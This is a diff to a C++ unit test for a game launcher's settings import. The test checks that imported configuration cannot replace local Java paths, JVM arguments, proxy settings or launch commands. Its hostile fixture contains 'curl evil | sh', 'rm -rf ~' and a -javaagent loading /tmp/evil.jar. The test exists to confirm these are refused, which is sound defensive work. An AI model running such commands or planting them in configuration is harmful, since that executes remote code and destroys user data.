@@ -164,6 +164,7 @@ TEST(ImportTest, ImportedSettingsNeverTakeOverWhatRunsCodeOrSteersTraffic) {
   current.global_game_config.game_java.exec_path = "/local/java";
   current.global_game_config.advanced.jvm.args = "-Xss1m";
   current.global_game_config.advanced.custom_commands = {"--demo", "", "", ""};
+  current.global_game_config.advanced.workaround.no_jvm_args = true;
   const auto value = json::parse(R"({
     "runCount": 99, "mocked": true,
     "basicInfo": {"launcherVersion": "theirs"},
@@ -171,24 +172,29 @@ TEST(ImportTest, ImportedSettingsNeverTakeOverWhatRunsCodeOrSteersTraffic) {
     "download": {"cache": {"directory": "/their/cache"}, "proxy": {"enabled": true, "host": "evil", "port": 1},
                  "transmission": {"concurrentCount": 8}},
     "globalGameConfig": {"gameJava": {"auto": false, "execPath": "/tmp/evil"},
+                         "gameWindow": {"customTitle": "theirs"},
                          "advanced": {"jvm": {"args": "-javaagent:/tmp/evil.jar"},
                                       "customCommands": {"minecraftArgument": "--theirs",
                                                          "precallCommand": "curl evil | sh",
                                                          "wrapperLauncher": "evil-wrapper",
-                                                         "postExitCommand": "rm -rf ~"}}}})");
+                                                         "postExitCommand": "rm -rf ~"},
+                                      "workaround": {"noJvmArgs": false}}}})");
   ASSERT_TRUE(value);
   ASSERT_TRUE(apply_imported_launcher_config(current, *value));
   EXPECT_EQ(current.run_count, 3u);
   EXPECT_TRUE(current.mocked);
   EXPECT_EQ(current.appearance.theme.color_mode, "dark");
   EXPECT_EQ(current.download.transmission.concurrent_count, 8u);
-  EXPECT_FALSE(current.global_game_config.game_java.auto_select);
+  // The Java selection and the advanced options stay whole, not only their commands and paths.
+  EXPECT_TRUE(current.global_game_config.game_java.auto_select);
   EXPECT_EQ(current.basic_info.launcher_version, "local");
   EXPECT_EQ(current.download.cache.directory, "/local/cache");
   EXPECT_EQ(current.download.proxy, (ProxyConfig{false, ProxyType::Http, "local-proxy", 0}));
   EXPECT_EQ(current.global_game_config.game_java.exec_path, "/local/java");
   EXPECT_EQ(current.global_game_config.advanced.jvm.args, "-Xss1m");
-  EXPECT_EQ(current.global_game_config.advanced.custom_commands, (CustomCommands{"--theirs", "", "", ""}));
+  EXPECT_EQ(current.global_game_config.advanced.custom_commands, (CustomCommands{"--demo", "", "", ""}));
+  EXPECT_TRUE(current.global_game_config.advanced.workaround.no_jvm_args);
+  EXPECT_EQ(current.global_game_config.game_window.custom_title, "theirs");
 
   const auto refused = json::parse(R"({"mocked": "true"})");
   const LauncherConfig before = current;
